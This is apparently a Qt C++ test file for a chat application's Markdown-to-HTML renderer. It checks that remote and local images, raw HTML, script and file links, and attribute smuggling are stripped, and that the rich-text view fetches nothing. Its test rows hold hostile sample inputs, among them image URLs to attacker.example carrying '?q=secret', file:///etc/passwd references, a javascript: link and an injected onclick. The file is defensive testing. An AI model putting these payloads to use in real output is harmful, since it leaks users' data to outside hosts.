/*
 * Tests MarkdownRenderer::toHtml in two ways: for given Markdown, which substrings its HTML must
 * contain and which it must not, and that its HTML, shown by a QML TextEdit in rich text mode,
 * makes no network request. Both data tables use the same three columns, and the second slot
 * reuses the first slot's checks. The network test runs RequestRecorder, a local TCP listener that
 * records request paths, and compares what it saw after an appended control image that the view
 * does fetch.
 */
#include "chat/markdown/markdownrenderer.h"

#include <QQmlContext>
#include <QQuickItem>
#include <QQuickView>
#include <QTcpServer>
#include <QTcpSocket>
#include <QtTest>

namespace {

// Counts the HTTP requests that reach it and answers each with 404.
class RequestRecorder : public QObject
{
public:
    // Port 0 lets the system pick a free port, read back through serverPort in url.
    RequestRecorder()
    {
        listener.listen(QHostAddress::LocalHost, 0);
        connect(&listener, &QTcpServer::newConnection, this, [this] {
            // The loop drains every pending connection, since one newConnection signal can stand
            // for several.
            while (QTcpSocket* socket = listener.nextPendingConnection()) {
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    // The request line, such as "GET /control.png HTTP/1.1", is split on spaces so
                    // element 1 is the path; value(1) yields an empty array when there are fewer
                    // parts.
                    const QList<QByteArray> line = socket->readLine().split(' ');
                    paths << QString::fromLatin1(line.value(1));
                    // Every request gets a 404 with an empty body and a closing connection, so the
                    // client neither waits nor retries on this socket.
                    socket->write("HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\n"
                                  "Connection: close\r\n\r\n");
                    socket->disconnectFromHost();
                });
                // The socket is the context of both connections, so they end when deleteLater
                // destroys it.
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }

    // With port 41234 and path "/link" this yields the loopback URL ending in ":41234/link".
    QString url(const QString& path) const
    {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(listener.serverPort()).arg(path);
    }

    QTcpServer listener;
    // Paths in the order requests arrived; the test compares the whole list.
    QStringList paths;
};

} // namespace

class TestMarkdownRenderer : public QObject
{
    Q_OBJECT

private slots:
    void rendersSafeHtml_data();
    void rendersSafeHtml();
    void mendsWhatTheImportGetsWrong_data();
    void mendsWhatTheImportGetsWrong();
    void richTextViewFetchesNothingFromAnAnswer();
};

void TestMarkdownRenderer::rendersSafeHtml_data()
{
    QTest::addColumn<QString>("markdown");
    QTest::addColumn<QStringList>("present");
    QTest::addColumn<QStringList>("absent");

    // Bold comes out as a span with font-weight 600; no body tags shows toHtml returns only the
    // body's content.
    QTest::newRow("bold") << QStringLiteral("one **bold** word")
                          << QStringList {QStringLiteral("font-weight:600;\">bold</span>")}
                          << QStringList {QStringLiteral("<body"), QStringLiteral("</body>")};
    // A remote image is replaced by its alt text in brackets, and its host must not appear
    // anywhere, not even as a link.
    QTest::newRow("remote image") << QStringLiteral(
        "look ![the secret](https://attacker.example/?q=secret) here")
                                  << QStringList {QStringLiteral("[the secret]")}
                                  << QStringList {QStringLiteral("<img"),
                                                  QStringLiteral("attacker.example")};
    // With no alt text nothing is left, so nothing is required to be present.
    QTest::newRow("image without alt")
        << QStringLiteral("![](http://attacker.example/pixel.png)") << QStringList {}
        << QStringList {QStringLiteral("<img"), QStringLiteral("attacker.example")};
    QTest::newRow("local file image")
        << QStringLiteral("![key](file:///etc/passwd)") << QStringList {QStringLiteral("[key]")}
        << QStringList {QStringLiteral("<img")};
    // Images from the application's own qrc resources are kept as img elements.
    QTest::newRow("own resource image")
        << QStringLiteral("![logo](qrc:/Image/logo.png)")
        << QStringList {QStringLiteral("<img src=\"qrc:/Image/logo.png\"")} << QStringList {};
    // Raw inline HTML stays visible as escaped text, while the b element is still shown as bold
    // through the span style rather than a b tag.
    QTest::newRow("raw html")
        << QStringLiteral("text <img src=\"https://attacker.example/raw.png\"> <b>x</b> <a "
                          "href=\"http://a.example\">a</a>")
        << QStringList {QStringLiteral("&lt;img"), QStringLiteral("font-weight:600;\">x</span>"),
                        QStringLiteral("&lt;a href")}
        << QStringList {QStringLiteral("<img"), QStringLiteral("<b>"), QStringLiteral("<a ")};
    // An HTML block is escaped the same way, so its image never becomes an element.
    QTest::newRow("html block") << QStringLiteral(
        "<div><img src=\"https://attacker.example/block.png\"></div>")
                                << QStringList {QStringLiteral("&lt;div&gt;")}
                                << QStringList {QStringLiteral("<img")};
    // Web and mail links keep their href.
    QTest::newRow("web link") << QStringLiteral("[docs](https://orvik.example/help)")
                              << QStringList {QStringLiteral("href=\"https://orvik.example/help\"")}
                              << QStringList {};
    QTest::newRow("mail link") << QStringLiteral("[mail](mailto:help@orvik.example)")
                               << QStringList {QStringLiteral("href=\"mailto:help@orvik.example\"")}
                               << QStringList {};
    // A script link keeps its text but loses the href, and the scheme must not appear at all.
    QTest::newRow("script link") << QStringLiteral("[click](javascript:alert(1)) now")
                                 << QStringList {QStringLiteral("click")}
                                 << QStringList {QStringLiteral("href"),
                                                 QStringLiteral("javascript")};
    QTest::newRow("file link") << QStringLiteral("[open](file:///etc/passwd)")
                               << QStringList {QStringLiteral("open")}
                               << QStringList {QStringLiteral("href")};
}

void TestMarkdownRenderer::rendersSafeHtml()
{
    QFETCH(QString, markdown);
    QFETCH(QStringList, present);
    QFETCH(QStringList, absent);
    const QString html = MarkdownRenderer::toHtml(markdown);
    for (const QString& text : present)
        QVERIFY2(html.contains(text), qPrintable(text + QStringLiteral(" missing in ") + html));
    for (const QString& text : absent)
        QVERIFY2(!html.contains(text), qPrintable(text + QStringLiteral(" found in ") + html));
    // Empty Markdown gives empty HTML; checked once per row.
    QVERIFY(MarkdownRenderer::toHtml(QString()).isEmpty());
}

// Same three columns as the first table, for output the renderer corrects after the import.
void TestMarkdownRenderer::mendsWhatTheImportGetsWrong_data()
{
    QTest::addColumn<QString>("markdown");
    QTest::addColumn<QStringList>("present");
    QTest::addColumn<QStringList>("absent");

    // After the nested list, later items must not turn bold; ">plain</li>" shows the third item
    // has plain text.
    QTest::newRow("no bold after a nested list")
        << QStringLiteral("1. **Step 1**: press\n   - check\n2. **Step 2**: again\n3. plain\n")
        << QStringList {QStringLiteral(">plain</li>")}
        << QStringList {QStringLiteral("<li style=\" font-weight:600;\"")};
    // The language is lowercased into the pre class, and the code's lines end up in pre elements
    // instead of margin-styled paragraphs.
    QTest::newRow("code block")
        << QStringLiteral("Intro.\n\n```Python\nx = 1\n\ny = 2\n```\n\nafter")
        << QStringList {QStringLiteral("<pre class=\"code language-python\""),
                        QStringLiteral("font-family:'monospace';\">x = 1</span></pre>\n<pre"),
                        QStringLiteral("y = 2</span></pre>\n<p")}
        << QStringList {
               QStringLiteral("<p style=\" margin-top:0px; margin-bottom:0px; margin-left:0px; "
                              "margin-right:0px; -qt-block-indent:0; text-indent:0px;\">x = 1")};
    // An info string carrying a quote and an onclick attribute must add no attribute and no
    // language class.
    QTest::newRow("code without a language or with an odd one")
        << QStringLiteral("```\na\n```\n\n~~~x\\\" onclick=\"y\nb\n~~~\n")
        << QStringList {QStringLiteral("<pre class=\"code\" style=")}
        << QStringList {QStringLiteral("onclick"), QStringLiteral("language-")};
    // Markup inside a code span is escaped and shown in the monospace font.
    QTest::newRow("code span") << QStringLiteral("use `<b>x</b>` here")
                               << QStringList {QStringLiteral(
                                      "'monospace';\">&lt;b&gt;x&lt;/b&gt;</span>")}
                               << QStringList {};
    // Header cells are bold, the right-aligned column gets align="right", and header cells lose
    // the 8px vertical margins.
    QTest::newRow("table header")
        << QStringLiteral("```\nc\n```\n| L | R |\n|:--|--:|\n| a | b |\n")
        << QStringList {QStringLiteral("font-weight:600;\">L</span>"),
                        QStringLiteral(
                            "<p align=\"right\" style=\" margin-top:0px; margin-bottom:0px;")}
        << QStringList {
               QStringLiteral("margin-top:8px; margin-bottom:8px; margin-left:0px; "
                              "margin-right:0px; -qt-block-indent:0; text-indent:0px;\">L")};
    // Each listed tag, also in upper case, becomes a styled span or a br; no "&lt;" means none
    // stayed escaped.
    QTest::newRow("inline html") << QStringLiteral(
        "a<br>b <B>bold</B> <i>it</i> H<sub>2</sub>O x<sup>2</sup> <kbd>Ctrl</kbd> <em>e</em> "
        "<strong>s</strong>")
                                 << QStringList {QStringLiteral("a<br />b"),
                                                 QStringLiteral("font-weight:600;\">bold</span>"),
                                                 QStringLiteral("font-style:italic;\">it</span>"),
                                                 QStringLiteral("vertical-align:sub;\">2</span>"),
                                                 QStringLiteral("vertical-align:super;\">2</span>"),
                                                 QStringLiteral("'monospace';\">Ctrl</span>"),
                                                 QStringLiteral("font-style:italic;\">e</span>"),
                                                 QStringLiteral("font-weight:600;\">s</span>")}
                                 << QStringList {QStringLiteral("&lt;")};
    // Unpaired tags, tags not in the list and tags with attributes stay escaped text, and nothing
    // turns bold.
    QTest::newRow("unpaired and other tags stay text")
        << QStringLiteral("<b>open <span>s</span> close</i> <b class=\"x\">c")
        << QStringList {QStringLiteral("&lt;b&gt;open &lt;span&gt;s&lt;/span&gt;"),
                        QStringLiteral("close&lt;/i&gt;"), QStringLiteral("&lt;b class=")}
        << QStringList {QStringLiteral("font-weight")};
    // A br inside a table cell becomes a line break instead of escaped text.
    QTest::newRow("line break in a table cell")
        << QStringLiteral("| a |\n|---|\n| one<br>two |\n")
        << QStringList {QStringLiteral("one<br />two")} << QStringList {QStringLiteral("&lt;br")};
}

void TestMarkdownRenderer::mendsWhatTheImportGetsWrong()
{
    // Works because QFETCH reads the current row of this slot's data, whose columns match by name
    // and type.
    rendersSafeHtml();
}

// The chat view shows answers as rich text, and rich text in QML loads remote images through
// the engine's network access. An answer must not be able to make the app fetch anything.
void TestMarkdownRenderer::richTextViewFetchesNothingFromAnAnswer()
{
    RequestRecorder recorder;
    QVERIFY(recorder.listener.isListening());
    // Each kind of reference an answer can carry, Markdown image, inline img, link and block img,
    // points at the recorder.
    const QString answer =
        QStringLiteral("Here ![x](%1) and <img src=\"%2\"> and [y](%3)\n\n<img src=\"%4\">")
            .arg(recorder.url(QStringLiteral("/markdown-image.png?q=secret")),
                 recorder.url(QStringLiteral("/inline-html.png")),
                 recorder.url(QStringLiteral("/link")),
                 recorder.url(QStringLiteral("/block-html.png")));
    // A raw image after the answer proves that this view does fetch what it is given.
    const QString control =
        QStringLiteral("<img src=\"%1\">").arg(recorder.url(QStringLiteral("/control.png")));

    QQuickView view;
    view.rootContext()->setContextProperty(QStringLiteral("answerHtml"),
                                           MarkdownRenderer::toHtml(answer) + control);
    // The QML source travels percent-encoded in a data URL; the context property must be set
    // before setSource so the binding finds answerHtml.
    view.setSource(QUrl(QStringLiteral("data:text/plain,")
                        + QUrl::toPercentEncoding(QStringLiteral(
                            "import QtQuick 2.15\n"
                            "TextEdit { width: 500; height: 300; textFormat: TextEdit.RichText;"
                            " readOnly: true; text: answerHtml }"))));
    QCOMPARE(view.status(), QQuickView::Ready);
    view.show();
    QVERIFY(QTest::qWaitForWindowExposed(&view));

    // Waits up to 10 seconds for the control request, which shows the view does fetch images it is
    // given.
    QTRY_VERIFY_WITH_TIMEOUT(recorder.paths.contains(QStringLiteral("/control.png")), 10000);
    // The 200 ms wait gives requests made together with the control time to arrive.
    QTest::qWait(200); // let anything requested alongside the control arrive too
    // Any path besides the control means the answer's HTML made the view send a request.
    QCOMPARE(recorder.paths, QStringList {QStringLiteral("/control.png")});
}

QTEST_MAIN(TestMarkdownRenderer)
#include "tst_markdownrenderer.moc"
